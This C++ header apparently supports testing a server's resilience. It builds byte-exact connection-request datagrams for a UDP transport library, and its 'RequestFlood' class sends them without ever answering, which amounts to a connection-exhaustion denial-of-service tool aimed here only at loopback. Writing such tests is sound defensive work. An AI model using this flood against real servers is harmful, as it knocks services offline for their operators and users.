// A connection request as the standard UDP transport's library sends it, 52 bytes, and a socket that sends them and
// never answers: what one hostile machine can do to a server for the price of a few kilobytes.
#pragma once

#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include <array>
#include <cstdint>

namespace pimlet {

inline std::array<uint8_t, 52> ConnectRequest(uint32_t connectId) {
    std::array<uint8_t, 52> datagram{};
    size_t at = 0;
    const auto put = [&](uint32_t value, int bytes) {
        for (int shift = 8 * (bytes - 1); shift >= 0; shift -= 8) datagram[at++] = static_cast<uint8_t>(value >> shift);
    };
    put(0x8FFF, 2); // no peer yet, with the time sent
    put(1, 2);      // the time sent
    put(0x82, 1);   // connect, to be acknowledged
    put(0xFF, 1);   // no channel
    put(1, 2);      // the first reliable command
    put(0, 2);      // the asker's peer id
    put(0, 2);      // session ids
    for (const uint32_t value : {1400u, 65536u, 2u, 0u, 0u, 5000u, 2u, 2u}) put(value, 4); // mtu, window, channels...
    for (int shift = 0; shift < 32; shift += 8) datagram[at++] = static_cast<uint8_t>(connectId >> shift);
    put(0, 4); // data
    return datagram;
}

class RequestFlood {
public:
    RequestFlood() : m_socket(socket(AF_INET, SOCK_DGRAM, 0)) {}
    ~RequestFlood() { close(m_socket); }
    RequestFlood(const RequestFlood&) = delete;
    RequestFlood& operator=(const RequestFlood&) = delete;

    void Send(uint16_t port, uint32_t connectId) const {
        const auto datagram = ConnectRequest(connectId);
        SendDatagram(port, datagram.data(), datagram.size());
    }
    void SendDatagram(uint16_t port, const uint8_t* data, size_t size) const {
        sockaddr_in to{};
        to.sin_family = AF_INET;
        to.sin_port = htons(port);
        to.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        sendto(m_socket, data, size, 0, reinterpret_cast<const sockaddr*>(&to), sizeof to);
    }

private:
    int m_socket;
};

} // namespace pimlet
